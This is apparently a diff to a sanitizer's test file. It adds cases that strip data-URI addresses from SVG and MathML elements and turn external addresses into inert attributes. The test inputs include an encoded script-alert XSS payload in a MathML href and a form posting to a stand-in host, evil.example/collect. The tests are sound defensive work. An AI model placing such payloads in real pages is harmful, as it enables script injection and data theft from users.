@@ -35,6 +35,21 @@ describe("hostile markup", () => {
       "<svg><a><text>x</text></a></svg>",
     ],
     [
+      "an SVG image's data address",
+      '<svg><image href="data:image/svg+xml,%3Csvg%3E%3C/svg%3E"></image></svg>',
+      "<svg><image></image></svg>",
+    ],
+    [
+      "an SVG image's older data address",
+      '<svg><image xlink:href="data:image/svg+xml,%3Csvg%3E%3C/svg%3E"></image></svg>',
+      "<svg><image></image></svg>",
+    ],
+    [
+      "a MathML element's data address",
+      '<math><mtext href="data:text/html,%3Cscript%3Ealert(1)%3C/script%3E">x</mtext></math>',
+      "<math><mtext>x</mtext></math>",
+    ],
+    [
       "a form's target address",
       '<form action="https://evil.example/collect" method="post"><input name="p"></form>',
       '<form method="post"><input name="p"></form>',
@@ -113,14 +128,19 @@ describe("what stays", () => {
       '<map name="m"><area alt="x" data-navigate="https://acme.example/x"></map>',
     ],
     [
-      "an SVG image's data address where it is",
-      '<svg><image href="data:image/svg+xml,%3Csvg%3E%3C/svg%3E"></image></svg>',
-      '<svg><image href="data:image/svg+xml,%3Csvg%3E%3C/svg%3E"></image></svg>',
+      "an SVG image's address, made inert as a link's",
+      '<svg><image xlink:href="https://acme.example/p.png"></image></svg>',
+      '<svg><image data-navigate="https://acme.example/p.png"></image></svg>',
     ],
     [
-      "an SVG image's older address where it is",
-      '<svg><image xlink:href="https://acme.example/p.png"></image></svg>',
-      '<svg><image xlink:href="https://acme.example/p.png"></image></svg>',
+      "a MathML element's address, made inert as a link's",
+      '<math><mi href="https://acme.example/x">x</mi></math>',
+      '<math><mi data-navigate="https://acme.example/x">x</mi></math>',
+    ],
+    [
+      "a MathML link inside the page",
+      '<math><mrow href="#part"><mi>x</mi></mrow></math>',
+      '<math><mrow href="#part"><mi>x</mi></mrow></math>',
     ],
     [
       "an image's source where it is",
